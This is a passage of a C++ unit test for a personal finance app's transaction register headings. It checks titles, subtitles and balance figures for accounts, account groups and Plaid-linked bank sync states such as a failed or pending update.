    EXPECT_EQ(h.figure, -125);
    EXPECT_EQ(h.caption, "Balance");
    // A failed update outranks the time of the last good one, which is still set here. With the
    // digits cleared, the dots in front of them must go as well.
    app->ledger.plaid.items[0].last_error = "boom";
    app->ledger.plaid.links[3].mask.clear();
    EXPECT_EQ(app->register_heading_texts().subtitle,
              "Credit Card account  \u00b7  cleared balance -$120.00  \u00b7  Connected to First Bank  \u00b7  last update failed");
    app->ledger.plaid.items[0].last_error.reset();
    app->ledger.plaid.items[0].last_sync.reset();
    EXPECT_NE(app->register_heading_texts().subtitle.find("not updated yet"), std::string::npos);

    app->account = 99;  // no such account: the all-accounts heading
    EXPECT_EQ(app->register_heading_texts().title, "All Transactions");
    app->account.reset();
    app->scope = RegisterScope::kind(model::AccountKind::Savings);
    h = app->register_heading_texts();
    EXPECT_EQ(h.title, "Savings");
    EXPECT_EQ(h.subtitle, "Account Group (1 account)");
    EXPECT_EQ(h.figure, 50);
    app->scope = RegisterScope::group("Banking");
    EXPECT_EQ(app->register_heading_texts().title, "Banking");
}
